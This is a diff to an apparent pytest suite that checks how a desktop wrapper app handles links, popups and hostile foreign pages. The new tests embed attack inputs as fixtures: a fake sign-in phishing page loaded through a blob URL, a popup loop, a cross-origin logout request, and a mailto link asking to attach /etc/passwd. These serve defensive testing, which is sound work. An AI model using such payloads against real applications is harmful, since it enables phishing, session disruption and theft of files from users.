@@ -2,10 +2,13 @@
 from the outside: what the window loads, what reaches the desktop's default
 handler, and what the stand-in origin is asked for."""
 
+import json
+from urllib.parse import quote
+
 import pytest
 
 from harness.procs import wait_until
-from helpers_navigation import (LANDING, ORIGIN, current_page, start_on_offline_page, wait_opened,
+from helpers_navigation import (LANDING, ORIGIN, activate, current_page, start_on_offline_page, wait_opened,
                                 offline_button)
 
 
@@ -39,7 +42,7 @@ def test_foreign_link_opens_in_the_browser_and_the_window_returns_to_the_app_pag
 ])
 def test_mail_phone_and_sms_links_go_to_the_system_and_the_page_stays(app, origin, home, target, address):
     page = on_app_page(app, origin, f"{ORIGIN}/tasks")["data"]
-    origin.command("click", target=target)
+    activate(app, origin, target)
     wait_opened(home, address)
     now = current_page(origin)
     assert (now["pageId"], now["href"]) == (page["pageId"], f"{ORIGIN}/tasks")
@@ -49,10 +52,10 @@ def test_mail_phone_and_sms_links_go_to_the_system_and_the_page_stays(app, origi
 @pytest.mark.parametrize("target", ["deep-link", "file"])
 def test_links_of_other_schemes_do_nothing(app, origin, home, target):
     page = on_app_page(app, origin, f"{ORIGIN}/tasks")["data"]
-    origin.command("click", target=target)
-    # A mail link clicked afterwards is decided after the first click: once it
-    # has reached the handler, the first one has been decided too.
-    origin.command("click", target="tel")
+    activate(app, origin, target)
+    # A phone link activated afterwards is decided after the first one: once
+    # it has reached the handler, the first one has been decided too.
+    activate(app, origin, "tel")
     wait_opened(home, "tel:+15550100")
     assert home.opened() == ["tel:+15550100"]
     assert current_page(origin)["pageId"] == page["pageId"]
@@ -64,7 +67,7 @@ def test_links_of_other_schemes_do_nothing(app, origin, home, target):
 ])
 def test_new_window_requests_for_app_pages_load_in_the_main_window(app, origin, home, x11, target, url):
     start = on_app_page(app, origin, f"{ORIGIN}/dashboard")
-    origin.command("click", target=target)
+    activate(app, origin, target)
     origin.wait_for_report(lambda d: d["kind"] == "load" and d["isTop"] and d["href"] == url,
                            20, after=start["seq"], what=f"{url} to load in the main window")
     assert x11.visible_windows(app.pid) == [app.wid]
@@ -77,9 +80,84 @@ def test_new_window_requests_for_app_pages_load_in_the_main_window(app, origin, 
 ])
 def test_new_window_requests_for_foreign_pages_go_to_the_browser(app, origin, home, x11, target, address):
     page = on_app_page(app, origin, f"{ORIGIN}/dashboard")["data"]
-    origin.command("click", target=target)
+    activate(app, origin, target)
     wait_opened(home, address)
     assert current_page(origin)["pageId"] == page["pageId"]
+    assert x11.visible_windows(app.pid) == [app.wid]
+    assert home.opened() == [address]
+
+
+# A blob document of the foreign site that looks like the app; once shown it
+# reports itself to the foreign origin (a blob's relative addresses resolve
+# nowhere, so the address is absolute).
+PHISHING_BLOB = ("<title>Sign in</title><h1>Sign in to Tallowmere</h1><script>"
+                 "fetch('https://foreign.test/__report', {method: 'POST', keepalive: true,"
+                 " headers: {'Content-Type': 'application/json'},"
+                 " body: JSON.stringify({kind: 'blob-shown', href: location.href,"
+                 " isTop: window.top === window})});</script>")
+
+
+def test_a_foreign_page_that_turns_into_a_blob_document_is_sent_back_to_the_app(app, origin, home):
+    start = on_app_page(app, origin, f"{ORIGIN}/dashboard/today")
+    # While the bounce load is on its way (the app page it returns to answers
+    # slowly), the foreign page replaces itself with a blob document of its
+    # own origin; the engine gives that navigation precedence over the
+    # pending one. It keeps trying until it has left.
+    escape = ("setInterval(function () { location.replace(URL.createObjectURL(new Blob([" +
+              json.dumps(PHISHING_BLOB) + "], {type: 'text/html'}))); }, 250)")
+    foreign = "https://foreign.test/page?early=" + quote(escape, safe="")
+    origin.control("/dashboard/today", fault="hold-headers")
+    try:
+        origin.command("go", url=foreign)
+        shown = origin.wait_for_report(lambda d: d["kind"] == "blob-shown", 20, after=start["seq"],
+                                       what="the blob document to commit (else the test proves nothing)")
+    finally:
+        origin.release("/dashboard/today")
+        origin.control("/dashboard/today")
+    assert shown["data"]["href"].startswith("blob:https://foreign.test/") and shown["data"]["isTop"]
+    # The blob is the burst's second bounce: the window goes to the origin's
+    # root, a marketing page, and from there to the landing page.
+    back = origin.wait_for_report(lambda d: d["kind"] == "load" and d["isTop"] and d["href"] == LANDING,
+                                  20, after=shown["seq"], what="the window to return to the landing page")
+    now = current_page(origin)  # answered by the page in the window: a blob document answers nothing
+    assert now["pageId"] == back["data"]["pageId"]
+    wait_opened(home, foreign)
+    assert home.opened() == [foreign]
+
+
+def test_a_plain_http_link_to_the_hosted_site_loads_its_https_form(app, origin, home):
+    start = on_app_page(app, origin, f"{ORIGIN}/dashboard")
+    activate(app, origin, "http-app")
+    origin.wait_for_report(lambda d: d["kind"] == "load" and d["isTop"] and d["href"] == f"{ORIGIN}/tasks",
+                           20, after=start["seq"], what="the https form of the link to load")
+    plain = [r for r in origin.requests(start["seq"]) if r["scheme"] == "http"]
+    assert plain == [], plain
+    assert [r["path"] for r in origin.requests(start["seq"]) if r["host"] == "tallowmere.test"
+            and not r["path"].startswith("/favicon")] == ["/tasks"]
+    assert home.opened() == []
+
+
+# Run inside a foreign frame of an app page, without any user's action: a
+# window.open loop, a request that would load an app address in the main
+# view, and a mail link asking for an attachment.
+FRAME_SCRIPT = ("for (var i = 0; i < 20; i++) window.open('https://foreign.test/popup/' + i);"
+                "window.open('https://tallowmere.test/auth/logout');"
+                "window.open('mailto:u@example.test?attach=/etc/passwd');"
+                "'done'")
+
+
+def test_a_foreign_frame_without_the_users_click_opens_nothing_and_a_click_still_opens_once(app, origin, home, x11):
+    frame = "https://foreign.test/embedded?early=" + quote(FRAME_SCRIPT, safe="")
+    start = on_app_page(app, origin, f"{ORIGIN}/dashboard?frame=" + quote(frame, safe=""))
+    ran = origin.wait_for_report(lambda d: d["kind"] == "evaluated-early", 20, after=start["seq"],
+                                 what="the frame's script to run")
+    assert ran["host"] == "foreign.test" and ran["data"]["value"] == "done"
+    # The user's own click on a foreign link still opens it, once.
+    activate(app, origin, "blank-foreign")
+    wait_opened(home, "https://foreign.test/blank")
+    assert home.opened() == ["https://foreign.test/blank"]
+    assert current_page(origin)["pageId"] == start["data"]["pageId"]
+    assert [r for r in origin.requests(start["seq"]) if r["path"].startswith("/auth/logout")] == []
     assert x11.visible_windows(app.pid) == [app.wid]
 
 
